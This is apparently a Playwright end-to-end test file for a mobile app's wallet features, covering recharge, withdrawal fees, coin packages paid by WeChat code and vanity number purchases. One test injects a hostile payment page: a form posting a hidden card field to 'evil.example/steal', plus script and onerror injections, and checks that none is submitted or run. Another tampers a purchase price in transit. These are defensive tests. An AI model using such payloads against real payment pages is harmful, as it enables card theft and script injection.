// The wallets against the stand-in: a money recharge through the payment page and a
// withdrawal with its fee, a hostile payment page that is never submitted nor run, a coin
// package paid by its WeChat code with the state polled, and a vanity number bought once.
import { after, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { diagnosed, keptLogin, newPhoneContext, routeOf, startApp, topPage, waitForRoute, type AppHandle } from './helpers'
import type { User } from '../../server/context'

let h: AppHandle
let p: Page
let buyer: User
const top = () => topPage(p)

async function expectToast(text: string, page: Page = p): Promise<void> {
  await page.locator('.van-toast', { hasText: text }).first().waitFor({ state: 'visible', timeout: 8000 })
}

async function open(route: string, page: Page = p): Promise<void> {
  await page.goto(h.url + '/#/' + route)
  await waitForRoute(page, route.split('?')[0])
}

const text = async (selector: string) => ((await top().locator(selector).first().textContent()) || '').trim()

describe('wallets', () => {
  before(async () => {
    h = await startApp()
    p = h.page
    buyer = h.ctx.findByPhone('13800000080')!
    await keptLogin(h, h.context, buyer)
  })
  after(() => h?.close())

  it('the older mine page opens the coin recharge and the vanity square', async () => {
    await diagnosed(h, p, 'wallets-openers', async () => {
      await open('pages/user/index')
      await top().locator('.old-mine-row', { hasText: '充值' }).click()
      await waitForRoute(p, 'pages/Recharge/index')
      await open('pages/user/index')
      await top().locator('.old-mine-row', { hasText: '靓号' }).click()
      await waitForRoute(p, 'pages/uid/index')
    })
  })

  it('a recharge of 50 through the payment page; a withdrawal with its fee, refused beyond the balance', async () => {
    await diagnosed(h, p, 'wallets-money', async () => {
      const start = buyer.balance
      const bills = async () => {
        await open('pages/users/money/list')
        await top().locator('[data-test=bill-row]').first().waitFor()
        return top().locator('[data-test=bill-row]').count()
      }
      const billsAtStart = await bills()
      await open('pages/users/money/recharge')
      await top().locator('.recharge-btn').click()
      await expectToast('请输入金额')
      await top().locator('.recharge-input').fill('50')
      await top().locator('.recharge-btn').click()
      await waitForRoute(p, 'pages/users/money/alih5paying')
      await p.locator('.van-action-sheet__item', { hasText: '确认支付（演示）' }).click()
      await waitForRoute(p, 'pages/page/success')
      assert.equal(buyer.balance, start + 50)

      // the recharge is a bill of its own kind: its date, no title or amount
      const billsBefore = await bills()
      assert.equal(billsBefore, billsAtStart + 1)

      await open('pages/users/money/withdraw')
      await top().locator('[data-test=withdraw-fee]', { hasText: `可用余额￥${(start + 50).toFixed(2)}` }).waitFor()
      await top().locator('.withdraw-input').fill('12.5')
      assert.match(await text('[data-test=withdraw-fee]'), /^服务费￥0\.07，/)
      await top().locator('.withdraw-btn').click()
      await expectToast('请选择你的银行卡')
      await top().locator('[data-test=withdraw-account]').click()
      await p.locator('.van-action-sheet__item', { hasText: '中国银行(尾号1024)' }).click()
      await top().locator('.withdraw-bank', { hasText: '中国银行(尾号1024)' }).waitFor()

      await top().locator('.withdraw-input').fill(String(start + 51))
      await top().locator('.withdraw-btn').click()
      await expectToast('可用余额不足')
      assert.equal(buyer.balance, start + 50)
      assert.equal(await top().locator('.withdraw-input').inputValue(), String(start + 51))

      await top().locator('.withdraw-input').fill('12.5')
      await top().locator('.withdraw-btn').click()
      await expectToast('提现成功')
      await waitForRoute(p, 'pages/user/user')
      assert.equal(buyer.balance, start + 50 - 12.5)

      await open('pages/users/money/witlist')
      const row = top().locator('[data-test=withdrawal-row]').first()
      await row.waitFor()
      assert.match((await row.textContent()) || '', /￥12\.5.*审核中/)
      await open('pages/users/money/list')
      await top().locator('[data-test=bill-row]', { hasText: '+12.50' }).first().waitFor()
      assert.equal(await top().locator('[data-test=bill-row]').count(), billsBefore + 1)
    })
  })

  it('a payment page whose form points at another host is not submitted, and its markup never runs', async () => {
    await diagnosed(h, p, 'wallets-hostile-form', async () => {
      const hostile =
        '<form action="https://evil.example/steal" method="post"><input type="hidden" name="card" value="1"></form>' +
        '<script>window.__ran = 1</script><img src="/x.png" onerror="window.__ran = 2">'
      await p.route('**/app-api/recharge/getQr', (r) => r.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: 'ok', data: { qrCode: hostile } }) }))
      const outside: string[] = []
      p.on('request', (r) => {
        if (!r.url().startsWith(h.url)) outside.push(r.url())
      })
      const before = buyer.balance
      await open('pages/users/money/recharge')
      await top().locator('.recharge-input').fill('50')
      await top().locator('.recharge-btn').click()
      await expectToast('支付页面无效，未发起支付')
      await p.waitForTimeout(300)
      assert.equal(await p.evaluate(() => (window as unknown as { __ran?: number }).__ran), undefined)
      assert.equal(await p.locator('form[action*="evil.example"]').count(), 0)
      assert.equal(await p.locator('.van-action-sheet__item').count(), 0)
      assert.deepEqual(outside, [])
      assert.equal(routeOf(p), 'pages/users/money/alih5paying')
      assert.equal(buyer.balance, before)
      await p.unroute('**/app-api/recharge/getQr')
    })
  })

  it('a coin package bought by its WeChat code: the poll ends with the payment, this month\'s log shows it', async () => {
    await diagnosed(h, p, 'wallets-coins', async () => {
      const coins = Number(buyer.imCurrency)
      await open('pages/mypoints/index')
      await top().locator('[data-test=points-coins]', { hasText: String(coins) }).waitFor()
      await top().locator('.points-btn').click()
      await waitForRoute(p, 'pages/Recharge/index')
      await top().locator('[data-test=coin-package]', { hasText: '￥1' }).first().waitFor()
      await top().locator('.coin-btn').click()
      await expectToast('请选择需要充值的M币')

      const orders: string[] = []
      p.on('request', (r) => {
        if (r.url().includes('/app-api/pay/getQr')) orders.push(r.postData() || '')
      })
      await top().locator('[data-test=coin-package]', { hasText: '500 IM币' }).click()
      assert.equal(await text('.coin-total'), '￥5')
      const made = p.waitForResponse((r) => r.url().includes('/app-api/pay/getQr'))
      await top().locator('.coin-btn').dblclick()
      const order = (await (await made).json()).data
      assert.equal(orders.length, 1)
      assert.deepEqual(JSON.parse(orders[0]), { currencyId: 2, payType: 1, orderType: 2 })
      await top().locator('[data-test=wechat-dialog]', { hasText: '微信支付:5元' }).waitFor()
      // the code is drawn: some of the canvas is dark
      await p.waitForFunction(() => {
        const c = document.querySelector('.rt-page:not([style*="display: none"]) .coin-qr') as HTMLCanvasElement | null
        const d = c?.getContext('2d')?.getImageData(0, 0, c.width, c.height).data
        return !!d && d.some((v, i) => i % 4 === 0 && v < 100)
      })

      // the phone that scans the code pays it
      const paid = await (await fetch(h.url + '/stand-in-pay/wechat', { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ code: order.lsPayImage, outcome: 'pay' }) })).json()
      assert.equal(paid.data, 'paid')
      await top().locator('[data-test=wechat-dialog]').waitFor({ state: 'hidden', timeout: 12000 })
      await top().locator('[data-test=coin-balance]', { hasText: `${coins + 500}IM币` }).waitFor()

      await open('pages/mypoints/index')
      await top().locator('[data-test=points-row]', { hasText: '+500' }).first().waitFor()
      assert.match(await text('.points-month'), /本月/)
    })
  })

  it('换一组 never asks page 0; a number bought with coins at the server\'s price, and a second buyer refused', async () => {
    await diagnosed(h, p, 'wallets-vanity', async () => {
      const asked: number[] = []
      p.on('request', (r) => {
        if (r.url().includes('goodNumberClassify/getGoodNumbers')) asked.push(Number(new URL(r.url()).searchParams.get('pageNum')))
      })
      await open('pages/uid/list?id=4')
      await p.waitForTimeout(300)
      await top().locator('[data-test=uid-change]').click()
      await p.waitForTimeout(300)
      assert.deepEqual(asked, [1])

      await open('pages/uid/index')
      await top().locator('[data-test=uid-class]', { hasText: '豹子号' }).click()
      await waitForRoute(p, 'pages/uid/list')
      await top().locator('[data-test=uid-number]').first().waitFor()
      for (let i = 0; i < 6; i++) {
        await top().locator('[data-test=uid-change]').click()
        await p.waitForTimeout(80)
      }
      assert.ok(asked.length >= 8, String(asked))
      assert.ok(asked.every((n) => n >= 1 && n <= 3), String(asked))

      await open('pages/uid/detail?searchKey=88880001')
      await top().locator('[data-test=uid-detail-price]', { hasText: '价格:66' }).waitFor()
      // the phone's figure is tampered on its way: the server charges its own price
      await p.route('**/app-api/order/buyGoodNumber', (r) => {
        const body = JSON.parse(r.request().postData() || '{}')
        return r.continue({ postData: JSON.stringify({ ...body, currencyNumber: 1 }) })
      })
      const coins = Number(buyer.imCurrency)
      await top().locator('.uiddetail-btn', { hasText: '购买靓号' }).click()
      await top().locator('[data-test=uid-warning]', { hasText: `当前帐号ID:${buyer.accountNo}更换成ID:88880001` }).waitFor()
      await top().locator('.uiddetail-warn-btn').click()
      assert.equal(await text('[data-test=uid-pay-amount]'), '660IM币')
      await p.locator('[data-test=uid-pay] .uiddetail-btn').click()
      await expectToast('购买成功')
      await waitForRoute(p, 'pages/Recharge/detail')
      assert.equal(Number(buyer.imCurrency), coins - 660)
      assert.equal(buyer.accountNo, '88880001')
      await p.unroute('**/app-api/order/buyGoodNumber')

      const second = await newPhoneContext(h.browser)
      const other = h.ctx.findByPhone('13800000081')!
      await keptLogin(h, second, other)
      const q = await second.newPage()
      try {
        const otherCoins = Number(other.imCurrency)
        await open('pages/uid/detail?searchKey=88880001', q)
        await topPage(q).locator('[data-test=uid-detail-number]', { hasText: '88880001' }).waitFor()
        await topPage(q).locator('.uiddetail-btn', { hasText: '购买靓号' }).click()
        await topPage(q).locator('.uiddetail-warn-btn').click()
        await q.locator('[data-test=uid-pay] .uiddetail-btn').click()
        await expectToast('该靓号已被购买', q)
        assert.equal(Number(other.imCurrency), otherCoins)
        assert.equal(buyer.accountNo, '88880001')
      } finally {
        await second.close()
      }
    })
  })
})

